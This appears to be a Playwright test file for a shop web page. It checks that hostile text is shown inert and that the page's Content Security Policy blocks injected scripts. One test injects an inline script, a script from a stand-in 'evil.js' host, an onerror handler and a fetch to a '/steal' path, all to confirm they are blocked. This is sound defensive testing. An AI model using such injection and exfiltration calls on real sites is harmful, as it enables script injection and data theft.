// Hostile data and the page's Content Security Policy: markup, script links and style breakers in
// every text of the shop come out as plain text, nothing runs, and the policy is never tested.

import { createHash } from 'node:crypto';
import { readFile } from 'node:fs/promises';
import { join } from 'node:path';
import type { Page } from '@playwright/test';
import { readSettings } from '../config/settings.ts';
import { KEYWORDS } from '../devworld/catalogue.ts';
import { HOSTILE_CALL, HOSTILE_LINK, HOSTILE_TEXT } from '../devworld/data_modes.ts';
import { expect, goodsShown, hostCalls, openShop, scroller, test } from './fixtures.ts';

/**
 * Both fields are plain strings, so the recorded list can be sent out of the browser by
 * page.evaluate, which the event objects themselves could not be.
 */
interface Violation {
  directive: string;
  blocked: string;
}

/**
 * These live on window because the init script and the later evaluate calls are separate functions
 * run in the page and can share nothing else.
 */
interface Watched {
  __kzbViolations: Violation[];
  __kzbHostileCalls: unknown[];
  /**
   * Stays undefined unless an added script runs: the inline script would set 1, the onerror
   * handler 2.
   */
  __kzbInline?: number;
}

/** Records every policy violation and every call an injected script would make. */
async function watch(page: Page) {
  // An init script runs before the page's own scripts, so watch must be called before openShop.
  // The function is serialised into the page and cannot see this module's constants, hence the
  // name passed in as an argument.
  await page.addInitScript((call) => {
    const w = window as unknown as Watched & Record<string, unknown>;
    w.__kzbViolations = [];
    w.__kzbHostileCalls = [];
    // Because the function exists, a script that got through would leave its argument here instead
    // of failing on an unknown name.
    w[call] = (n: unknown) => w.__kzbHostileCalls.push(n);
    document.addEventListener('securitypolicyviolation', (e) => {
      // effectiveDirective gives the precise kind, such as script-src-elem, even where the policy
      // only spells out script-src; the last test counts on those names.
      w.__kzbViolations.push({ directive: e.effectiveDirective, blocked: e.blockedURI });
    });
  }, HOSTILE_CALL);
  // Unlike the two page-side lists, this array lives in the test process and keeps filling after
  // watch returns, so read it at the end.
  const errors: string[] = [];
  page.on('pageerror', (e) => errors.push(String(e)));
  return {
    errors,
    violations: () => page.evaluate(() => (window as unknown as Watched).__kzbViolations),
    calls: () => page.evaluate(() => (window as unknown as Watched).__kzbHostileCalls),
  };
}

/** Elements that markup from the data would have made. */
function injected(page: Page) {
  return page.evaluate(() => {
    const found: string[] = [];
    for (const el of document.querySelectorAll('*')) {
      for (const attr of el.getAttributeNames()) {
        if (/^on/i.test(attr)) found.push(`${el.tagName} ${attr}`);
      }
      // A script link is inert as a picture's source, not as a link or a frame.
      const link = el.getAttribute('href') ?? el.getAttribute('action') ?? '';
      if (/^\s*javascript:/i.test(link)) found.push(`${el.tagName} ${link}`);
    }
    for (const el of document.querySelectorAll('iframe, frame, embed, object, form, base')) {
      found.push(el.tagName);
    }
    // The development world's host stand-in is the host's own script, not the page's.
    for (const s of document.querySelectorAll<HTMLScriptElement>(
      'script:not([data-kzb-standin])',
    )) {
      // The page's own inline script, in the head where no data goes.
      if (!s.src && s.parentElement === document.head) continue;
      if (!s.src || new URL(s.src).origin !== location.origin) found.push(`script ${s.src}`);
    }
    for (const img of document.querySelectorAll('img')) {
      if (new URL(img.src, location.href).pathname === '/x') found.push('img x');
    }
    for (const style of document.querySelectorAll('style')) {
      if (style.textContent?.includes('display:none')) found.push('style');
    }
    return found;
  });
}

/**
 * The grid must already be built, or the evaluate call rejects on the missing element; wait for
 * the goods first.
 */
async function toGrid(page: Page, navId: string) {
  await scroller(page, navId).evaluate((el) => {
    el.scrollTop = el.querySelector<HTMLElement>('[data-kzb-grid]')!.offsetTop;
  });
}

/** Scrolls a tab's list down in steps, so every module and some goods rows get built. */
async function scrollThrough(page: Page, navId: string) {
  const list = scroller(page, navId);
  // Twelve screens at most. With a 600 px view of a 2000 px list, scrollTop goes 600, 1200, then
  // is clamped to 1400, where 1400 + 600 is no longer below 1999 and the loop stops. The 1 px
  // slack absorbs fractional scroll positions.
  for (let i = 0; i < 12; i++) {
    const more = await list.evaluate((el) => {
      el.scrollTop += el.clientHeight;
      return el.scrollTop + el.clientHeight < el.scrollHeight - 1;
    });
    // The pause comes before the break, so the last screen gets time to build as well.
    await page.waitForTimeout(50);
    if (!more) break;
  }
  await list.evaluate((el) => {
    el.scrollTop = 0;
  });
}

test.describe('hostile data', () => {
  test('shows every text as text and runs nothing, in every tab', async ({ shop, world }) => {
    // It scrolls through every tab, which takes most of a minute on a busy machine.
    test.setTimeout(150_000);
    // Set before the shop is opened, so that its first replies already carry the hostile texts.
    world.setSwitches({ data: 'hostile' });
    const watched = await watch(shop);
    await openShop(shop, world);
    await goodsShown(shop, '1001');

    // The markup arrives as the labels' own text.
    const tabs = shop.getByRole('tab');
    // Parsed markup would lose its tags from the text content, so finding the whole string shows
    // it was not read as HTML.
    await expect(tabs.first()).toContainText(`精选${HOSTILE_TEXT}`);
    await expect(shop.getByRole('button', { name: /^搜索/ })).toHaveAttribute(
      'aria-label',
      `搜索 ${KEYWORDS}${HOSTILE_TEXT}`,
    );
    await toGrid(shop, '1001');
    const cell = scroller(shop, '1001').locator('[data-kzb-goods="goods"]').first();
    await expect(cell).toContainText(HOSTILE_TEXT);

    const count = await tabs.count();
    for (let i = 0; i < count; i++) {
      await tabs.nth(i).tap();
      await expect(tabs.nth(i)).toHaveAttribute('aria-selected', 'true');
      // Relies on the tab ids running on from 1001 in tab order: the tab at index 5 is 1006.
      const navId = String(1001 + i);
      await expect(scroller(shop, navId)).toBeInViewport();
      await scrollThrough(shop, navId);
    }
    await tabs.first().tap();
    await scrollThrough(shop, '1001');

    // The warehouse menu, a goods cell and the search bar hand their texts on untouched.
    await shop.getByRole('button', { name: /^仓库/ }).tap();
    await expect(shop.getByRole('menuitem').first()).toHaveText(`保税仓${HOSTILE_TEXT}`);
    await shop.getByRole('menuitem').first().tap();
    await goodsShown(shop, '1001');
    await toGrid(shop, '1001');
    await scroller(shop, '1001').locator('[data-kzb-goods="goods"]').first().tap();
    await scroller(shop, '1001').evaluate((el) => {
      el.scrollTop = 0;
    });
    await shop.getByRole('button', { name: /^搜索/ }).tap();
    await shop.getByRole('button', { name: /^分享小店，一起省钱/ }).tap();
    const [share] = (await hostCalls(shop, 'goToShareStore')) as Record<string, unknown>[];
    expect(share).toMatchObject({
      title: `分享小店，一起省钱${HOSTILE_TEXT}`,
      target_url: HOSTILE_LINK,
    });
    const links = await hostCalls(shop, 'navigatorTo');
    expect(links).toContain(HOSTILE_LINK);
    expect(links).toContain(
      `kzb://tarvolem/params?storeSearch=${encodeURIComponent(KEYWORDS + HOSTILE_TEXT)}`,
    );

    // These checks come last so that they cover everything done above: each tab scrolled, the
    // menu, the goods cell, search and share.
    expect(await injected(shop)).toEqual([]);
    expect(await watched.calls()).toEqual([]);
    expect(await watched.violations()).toEqual([]);
    expect(watched.errors).toEqual([]);
    expect(world.sinkEvents()).toEqual([]);
  });
});

test.describe('content security policy', () => {
  test('the built page allows scripts from itself and its one inline script, and requests to its services only', async ({
    world,
  }) => {
    const html = await readFile(join(world.pageDir, 'index.html'), 'utf8');
    const metas = [
      ...html.matchAll(/<meta http-equiv="Content-Security-Policy" content="([^"]*)"/g),
    ];
    expect(metas).toHaveLength(1);
    const policy = metas[0][1];
    // The one a server sends as a header, byte for byte.
    expect(await readFile(join(world.pageDir, 'csp.txt'), 'utf8')).toBe(policy);
    const inline = [...html.matchAll(/<script>([\s\S]*?)<\/script>/g)].map((m) => m[1]);
    expect(inline).toHaveLength(1);
    const hash = `'sha256-${createHash('sha256').update(inline[0]).digest('base64')}'`;
    expect(policy).toBe(
      readSettings(world.buildEnv).csp.replace("script-src 'self'", `script-src 'self' ${hash}`),
    );
    // Right after the policy, before any stylesheet: it runs before anything else is asked for.
    const after = html.slice(html.indexOf(metas[0][0]) + metas[0][0].length);
    expect(after.replace(/^[^>]*>\s*/, '').startsWith(`<script>${inline[0]}</script>`)).toBe(true);
    expect(html.indexOf('rel="stylesheet"')).toBeGreaterThan(html.indexOf(inline[0]));
    const directives = new Map(
      policy.split(';').map((d) => {
        const [name, ...values] = d.trim().split(/\s+/);
        return [name, values] as const;
      }),
    );
    expect(directives.get('default-src')).toEqual(["'none'"]);
    expect(directives.get('script-src')).toEqual(["'self'", hash]);
    const connect = directives.get('connect-src') ?? [];
    expect(connect).toEqual(expect.arrayContaining([world.origins.api, world.origins.sink]));
    for (const origin of connect) {
      expect([world.origins.api, world.origins.img, world.origins.sink]).toContain(origin);
    }
    expect(directives.get('img-src')).toContain(world.origins.img);
    expect(policy).not.toMatch(/unsafe-|data:|\*/);
    // Every other script of the page is a file of its own.
    for (const [tag] of html.matchAll(/<script\b[^>]*>/g)) {
      if (tag !== '<script>') expect(tag).toMatch(/\ssrc="\.\//);
    }
  });

  test('blocks inline and foreign scripts, inline handlers and requests elsewhere', async ({
    shop,
    world,
  }) => {
    const watched = await watch(shop);
    await openShop(shop, world);
    await expect(shop.getByRole('tab').first()).toBeVisible();
    expect(await watched.violations()).toEqual([]);

    const outcome = await shop.evaluate(async (foreign) => {
      const w = window as unknown as Watched;
      const inline = document.createElement('script');
      inline.textContent = 'window.__kzbInline = 1';
      document.head.append(inline);
      const external = document.createElement('script');
      external.src = `${foreign}/evil.js`;
      document.head.append(external);
      const handler = document.createElement('img');
      handler.setAttribute('onerror', 'window.__kzbInline = 2');
      handler.src = 'x';
      document.body.append(handler);
      let fetched: string;
      try {
        fetched = String((await fetch(`${foreign}/steal`)).status);
      } catch (e) {
        fetched = (e as Error).name;
      }
      await new Promise((r) => setTimeout(r, 100));
      handler.remove();
      return { inline: w.__kzbInline, fetched };
    }, 'http://127.0.0.1:9');
    expect(outcome).toEqual({ inline: undefined, fetched: 'TypeError' });
    await expect
      .poll(async () => (await watched.violations()).map((v) => v.directive).sort())
      .toEqual(['connect-src', 'script-src-attr', 'script-src-elem', 'script-src-elem']);
  });
});
